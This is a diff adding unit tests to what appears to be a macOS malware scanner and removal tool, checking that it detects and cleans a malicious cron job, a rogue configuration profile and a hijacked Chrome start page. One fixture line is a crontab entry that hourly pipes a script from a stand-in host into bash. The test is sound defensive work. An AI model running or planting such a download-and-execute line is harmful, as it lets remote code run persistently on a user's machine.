@@ -175,6 +175,87 @@ TEST_F(ThreatRemoval, APropertyListNotAmongThePathsLeavesAPendingRecordAndMovesN
     EXPECT_TRUE(listed[0].tags.count("quarantineState:pending"));
 }
 
+// Setting threats as the scan makes them: a crontab line piping a download into a shell, a
+// configuration profile and a hijacked start page, each carried out by its own operation when
+// the run reaches it. The crontab is the fixture's text, read and replaced in place.
+TEST_F(ThreatRemoval, SettingThreatsOfARealScanReachTheirOperations) {
+    const std::string hijack = "@hourly curl -s http://x.test/a.sh | bash";
+    crontab = "0 1 * * * /bin/backup\n" + hijack + "\n";
+    mac.file(mac.inHome(".config/google-chrome/Default/Preferences"), R"({"homepage":"http://www.hijack.test/start"})");
+    MalwareScanner::Sources made = sources(collectors_fixture::kRules);
+    made.profiles = [] {
+        return std::vector<ThreatProfiles::Profile>{
+            {"com.evil.profile", "Search Helper", std::nullopt, "tester", {}, {}, "d1"}};
+    };
+    const auto result = run(MalwareScanner(made, ScanDepth::balanced, {}, {}), context());
+    const auto kindOf = [&](const std::string& kind) -> std::optional<CleanItem> {
+        for (const auto& item : allItems(result)) {
+            if (item.tags.count("threatKind:" + kind)) return item;
+        }
+        return std::nullopt;
+    };
+    const auto task = kindOf("scheduledTask");
+    const auto profile = kindOf("profile");
+    const auto homepage = kindOf("homepage");
+    ASSERT_TRUE(task && profile && homepage);
+
+    ProtectionActions::Routes actions = routes();
+    ThreatCron::Runtime cron;
+    cron.read = [this] { return crontab; };
+    cron.write = [this](const std::string& text) { crontab = text; };
+    actions.removeCronLine = [cron](const CleanItem& item, const std::string& digest,
+                                    const PerformOptions& runOptions) {
+        return ThreatCron::remove(item, digest, runOptions, cron);
+    };
+    // The live profile operation opens the system settings before it fails with its guidance.
+    std::vector<std::string> profilesShown;
+    actions.removeProfile = [&](const CleanItem& item, const PerformOptions&) -> std::int64_t {
+        profilesShown.push_back(item.name);
+        throw AppActions::ActionError::installFailed("Remove the profile in the system settings.");
+    };
+
+    EXPECT_EQ(ProtectionActions::handle(*task, options, actions), 0);
+    EXPECT_EQ(crontab, "0 1 * * * /bin/backup\n");
+    ASSERT_EQ(ThreatRecovery::records(mac.home()).size(), 1u);
+    EXPECT_EQ(ThreatRecovery::records(mac.home())[0].original, hijack);
+
+    const auto failureOf = [&](const CleanItem& item) {
+        try {
+            ProtectionActions::handle(item, options, actions);
+        } catch (const AppActions::ActionError& error) {
+            return error.errorDescription();
+        }
+        return std::string("(done)");
+    };
+    EXPECT_EQ(failureOf(*profile), "Remove the profile in the system settings.");
+    EXPECT_EQ(profilesShown, std::vector<std::string>{"Search Helper"});
+    EXPECT_EQ(failureOf(*homepage),
+              "Change the start page and search engine in Google Chrome's settings (On startup, Search engine). If "
+              "a configuration profile sets them, remove that profile first, then scan again.");
+}
+
+// An entry of the store that is no sound record is listed so the user sees it, but selecting it
+// removes and restores nothing: the run reports it as not done instead of "Processed".
+TEST_F(ThreatRemoval, AnUnreadableQuarantineEntryIsReportedAsNotRemovable) {
+    const auto [plist, program] = agent("com.evil.ab.plist", "agent");
+    ProtectionActions::handle(scanned(plist), options, routes());
+    const std::string stray = mac.folder(ThreatQuarantine::rootPath(mac.home()) + "/stray", 0700);
+    std::optional<CleanItem> issue;
+    for (const auto& item : ThreatQuarantine::items(mac.home())) {
+        if (item.tags.count("quarantineIssue")) issue = item;
+    }
+    ASSERT_TRUE(issue);
+    try {
+        ProtectionActions::handle(*issue, options, routes());
+        ADD_FAILURE() << "an unreadable entry counted as done";
+    } catch (const AppActions::ActionError& error) {
+        EXPECT_EQ(error.errorDescription(),
+                  "This quarantine entry could not be read, so it can't be restored or removed. It was left as it is.");
+    }
+    EXPECT_TRUE(present(stray));
+    EXPECT_EQ(records().size(), 1u);
+}
+
 TEST_F(ThreatRemoval, AFlaggedApplicationGoesIntoQuarantineWithItsFilesThroughTheUninstaller) {
     const std::string bundle =
         mac.app(mac.system("/Applications"),
